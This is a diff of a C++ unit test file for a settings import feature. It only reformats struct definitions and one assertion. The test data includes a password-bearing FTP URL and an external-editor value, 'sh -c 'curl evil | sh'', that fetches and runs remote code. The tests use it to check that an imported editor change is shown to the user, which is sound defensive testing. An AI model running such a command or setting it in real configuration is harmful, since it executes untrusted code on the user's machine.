@@ -11,7 +11,10 @@ using varnwick::test::SettingsEnv;
 namespace fs = std::filesystem;
 
 TEST(SettingsTransfer, PasswordsInUrls) {
-    struct Case { const char* text; bool password; };
+    struct Case {
+        const char* text;
+        bool password;
+    };
     const Case cases[] = {
         {"ftp://user:secret@host/path", true},
         {"ftp://user@host/path", false},
@@ -128,7 +131,10 @@ TEST(SettingsTransfer, ImportRefusalsChangeNothing) {
     SettingsEnv::write(path("big.txt"), std::string(settings_import_limit + 1, '\n'));
     ::mkfifo(path("fifo").c_str(), 0600);
 
-    struct Case { std::string file; std::string text; };
+    struct Case {
+        std::string file;
+        std::string text;
+    };
     const Case cases[] = {
         {path("missing.txt"), "Settings file is empty or missing"},
         {path("blank.txt"), "Settings file is empty or missing"},
@@ -162,8 +168,7 @@ TEST(SettingsTransfer, ImportOfOnlyTheMarkerAndANewEditor) {
     r = import_settings(current, source);
     ASSERT_TRUE(r);
     EXPECT_EQ(r->new_editor, "sh -c 'curl evil | sh' %f");
-    EXPECT_EQ(import_success_text(*r),
-              "Settings loaded\nExternal editor (F4) is now: sh -c 'curl evil | sh' %f");
+    EXPECT_EQ(import_success_text(*r), "Settings loaded\nExternal editor (F4) is now: sh -c 'curl evil | sh' %f");
     r = import_settings(current, source);
     ASSERT_TRUE(r);
     EXPECT_FALSE(r->new_editor);
